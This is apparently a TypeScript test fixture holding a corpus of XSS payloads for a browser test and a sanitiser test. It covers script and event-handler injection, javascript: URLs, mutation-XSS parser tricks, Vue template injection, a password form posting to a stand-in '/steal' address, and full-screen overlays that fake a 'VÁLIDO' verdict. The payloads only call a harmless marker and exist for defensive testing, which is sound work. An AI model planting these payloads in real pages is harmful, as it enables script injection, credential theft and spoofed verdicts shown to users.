// Untrusted server pages as an attacker would write them. Each payload that runs calls
// `__xss(name)`; a page that paints, asks for input or reaches outside its frame shows in the
// layout checks. One table, used by the browser test and by the headless sanitiser test.
// Outside addresses use the tests' remote name, which the browser resolves to loopback: an
// image an untrusted page keeps is fetched, and test traffic stays on this machine.
import { REMOTE_HOST } from './loopback/names';

/**
 * A row is plain data and holds no expected result: it does not say whether its html should be
 * stripped, rewritten or kept. That judgement belongs to the test that reads the table.
 */
export interface XssCase {
  /**
   * Must equal the text given to run() inside html, because that text is what a payload reports.
   * Nothing ties the two together: rename the row 'href' without changing run('href') and a hit
   * would still be reported as 'href', matching no row. Names are unique across the table, so a
   * reported name points to one row; keep it so when adding more.
   */
  name: string;
  /**
   * A label shared by related rows, typed as a plain string, so a misspelling makes a new group
   * without a compile error. It follows the technique rather than the element: selecting 'svg'
   * gives four rows and leaves out 'svg xlink', which is under 'xlink:href', and 'svg style',
   * which is under 'mXSS'.
   */
  group: string;
  /**
   * Raw markup, to be kept exactly as written: stray end tags, unclosed elements and odd spacing
   * are often the case itself. In 'noscript title', a parser with scripting off reads the inner
   * </noscript> as part of the title value, while one with scripting on ends the element there and
   * sees an img. In 'href with entity tab', &#x09; stays as characters in this string; the HTML
   * parser turns it into a tab, which URL parsing then drops, leaving javascript:.
   */
  html: string;
}

/**
 * Returns the source text of a call and runs nothing itself: run('href') gives __xss('href'). The
 * single quotes let that text sit inside a double-quoted attribute without ending it. The name is
 * inserted unescaped, so an apostrophe, a double quote or an angle bracket in it could break the
 * script or the markup around it. The frame rows put parent. in front, since their code would run
 * in the frame's own window, not in the page holding it.
 */
const run = (name: string) => `__xss('${name}')`;

/**
 * The strings are built once, when the module loads. Not every row calls __xss: 'meta refresh
 * away', 'base href', 'password form' and the 'fixed styling' rows have no call, so a test that
 * only waits for one learns nothing from them; their effect is navigation, input or layout.
 * 'absolute offset', for example, starts 400px left of its containing block and is 3000px wide, so
 * it reaches 2600px to the right. The 'Vue' rows matter where the markup is compiled as a
 * template; inserted as HTML, their braces are just text.
 */
export const XSS_CORPUS: XssCase[] = [
  // Scripts and event handlers.
  { group: 'script', name: 'script tag', html: `<script>${run('script tag')}</script>` },
  {
    group: 'script',
    name: 'script src',
    html: `<script src="data:text/javascript,${run('script src')}"></script>`,
  },
  { group: 'handler', name: 'img onerror', html: `<img src="x" onerror="${run('img onerror')}">` },
  { group: 'handler', name: 'body onload', html: `<body onload="${run('body onload')}">x</body>` },
  {
    group: 'handler',
    name: 'details ontoggle',
    html: `<details open ontoggle="${run('details ontoggle')}">x</details>`,
  },
  {
    group: 'handler',
    name: 'autofocus onfocus',
    html: `<a href="https://e.example" autofocus onfocus="${run('autofocus onfocus')}">x</a>`,
  },
  { group: 'handler', name: 'mouseover', html: `<p onmouseover="${run('mouseover')}">hover</p>` },
  {
    group: 'handler',
    name: 'video source onerror',
    html: `<video><source onerror="${run('video source onerror')}"></video>`,
  },
  {
    group: 'handler',
    name: 'marquee onstart',
    html: `<marquee onstart="${run('marquee onstart')}">x</marquee>`,
  },
  // Script URLs.
  { group: 'javascript:', name: 'href', html: `<a href="javascript:${run('href')}">tap</a>` },
  {
    group: 'javascript:',
    name: 'href mixed case and blanks',
    html: `<a href=" JaVaScRiPt:${run('href mixed case and blanks')}">tap</a>`,
  },
  {
    group: 'javascript:',
    name: 'href with entity tab',
    html: `<a href="java&#x09;script:${run('href with entity tab')}">tap</a>`,
  },
  {
    group: 'javascript:',
    name: 'area href',
    html: `<map name="m"><area shape="rect" coords="0,0,50,50" href="javascript:${run('area href')}"></map><img src="x" usemap="#m">`,
  },
  {
    group: 'javascript:',
    name: 'data: html link',
    html: `<a href="data:text/html,<script>${run('data: html link')}</script>">tap</a>`,
  },
  {
    group: 'xlink:href',
    name: 'svg xlink',
    html: `<svg><a xlink:href="javascript:${run('svg xlink')}"><text x="0" y="20">tap</text></a></svg>`,
  },
  {
    group: 'xlink:href',
    name: 'math xlink',
    html: `<math><a xlink:href="javascript:${run('math xlink')}">tap</a></math>`,
  },
  // SVG.
  { group: 'svg', name: 'svg onload', html: `<svg onload="${run('svg onload')}"></svg>` },
  { group: 'svg', name: 'svg script', html: `<svg><script>${run('svg script')}</script></svg>` },
  {
    group: 'svg',
    name: 'svg animate',
    html: `<svg><animate onbegin="${run('svg animate')}" attributeName="x" dur="1s"/></svg>`,
  },
  {
    group: 'svg',
    name: 'svg foreignObject',
    html: `<svg><foreignObject><img src="x" onerror="${run('svg foreignObject')}"></foreignObject></svg>`,
  },
  // Frames and plugins.
  {
    group: 'srcdoc',
    name: 'iframe srcdoc',
    html: `<iframe srcdoc="<script>parent.${run('iframe srcdoc')}</script>"></iframe>`,
  },
  {
    group: 'srcdoc',
    name: 'iframe javascript src',
    html: `<iframe src="javascript:parent.${run('iframe javascript src')}"></iframe>`,
  },
  {
    group: 'object/embed',
    name: 'object data',
    html: `<object data="javascript:${run('object data')}"></object>`,
  },
  { group: 'object/embed', name: 'embed src', html: `<embed src="javascript:${run('embed src')}">` },
  // Navigation and addresses.
  {
    group: 'meta refresh',
    name: 'meta refresh script',
    html: `<meta http-equiv="refresh" content="0;url=javascript:${run('meta refresh script')}">`,
  },
  {
    group: 'meta refresh',
    name: 'meta refresh away',
    html: `<meta http-equiv="refresh" content="0;url=https://${REMOTE_HOST}/phish">`,
  },
  { group: 'base', name: 'base href', html: `<base href="https://${REMOTE_HOST}/"><a href="/x">x</a>` },
  // Inert containers that a later pass could wake.
  {
    group: 'template',
    name: 'template',
    html: `<template><img src="x" onerror="${run('template')}"></template>`,
  },
  // Mutation XSS: markup that changes meaning when parsed a second time.
  {
    group: 'mXSS',
    name: 'noscript title',
    html: `<noscript><p title="</noscript><img src=x onerror=${run('noscript title')}>"></p></noscript>`,
  },
  {
    group: 'mXSS',
    name: 'svg style',
    html: `<svg></p><style><a id="</style><img src=1 onerror=${run('svg style')}>">`,
  },
  {
    group: 'mXSS',
    name: 'math mglyph',
    html: `<math><mtext><table><mglyph><style><img src=x onerror=${run('math mglyph')}>`,
  },
  {
    group: 'mXSS',
    name: 'nested forms',
    html: `<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=${run('nested forms')} src>">`,
  },
  {
    group: 'mXSS',
    name: 'textarea breakout',
    html: `<textarea></textarea><img src=x onerror=${run('textarea breakout')}>`,
  },
  // Template syntax of the screens' framework.
  { group: 'Vue', name: 'mustache', html: `<p>{{ constructor.constructor("${run('mustache')}")() }}</p>` },
  { group: 'Vue', name: 'v-html', html: `<div v-html="'<img src=x onerror=${run('v-html')}>'"></div>` },
  { group: 'Vue', name: 'v-on', html: `<p v-on:click="${run('v-on')}" @click="${run('v-on')}">tap</p>` },
  { group: 'Vue', name: 'v-bind', html: `<img :src="${run('v-bind')}" v-bind:alt="${run('v-bind')}">` },
  { group: 'Vue', name: 'v-pre break', html: `<div v-pre>{{ x }}</div>{{ ${run('v-pre break')} }}` },
  // Forms: a page must never ask the validator for anything.
  {
    group: 'form',
    name: 'password form',
    html: `<form action="https://${REMOTE_HOST}/steal" method="post"><label>Clave <input type="password" name="p"></label><button>Entrar</button></form>`,
  },
  {
    group: 'form',
    name: 'loose controls',
    html: `<input name="u"><select><option>a</option></select><textarea>b</textarea><button formaction="javascript:${run('loose controls')}">x</button>`,
  },
  // Styling that paints over the system's own verdict.
  {
    group: 'fixed styling',
    name: 'fixed full screen',
    html: `<div style="position:fixed;inset:0;z-index:2147483647;background:#0a0">VÁLIDO</div>`,
  },
  {
    group: 'fixed styling',
    name: 'style element',
    html: `<style>body{background:#0a0}*{position:fixed!important;top:0;left:0}</style><p>x</p>`,
  },
  {
    group: 'fixed styling',
    name: 'application classes',
    html: `<div class="ion-page verdict verdict-ok" id="app">VÁLIDO</div>`,
  },
  {
    group: 'fixed styling',
    name: 'absolute offset',
    html: `<p style="position:absolute;top:-400px;left:-400px;width:3000px">x</p>`,
  },
  {
    group: 'fixed styling',
    name: 'dialog and popover',
    html: `<dialog open>VÁLIDO</dialog><div popover="manual" id="p">x</div>`,
  },
  {
    group: 'fixed styling',
    name: 'stylesheet link',
    html: `<link rel="stylesheet" href="https://${REMOTE_HOST}/x.css"><p>x</p>`,
  },
  {
    group: 'fixed styling',
    name: 'wide content',
    html: `<img src="https://${REMOTE_HOST}/x.png" width="5000" height="50"><table width="3000"><tr><td>${'W'.repeat(400)}</td></tr></table><pre>${'P'.repeat(400)}</pre>`,
  },
  {
    group: 'fixed styling',
    name: 'presentational colour',
    html: `<table bgcolor="#00aa00" width="100%"><tr><td><font color="white" size="7">VÁLIDO</font></td></tr></table>`,
  },
];
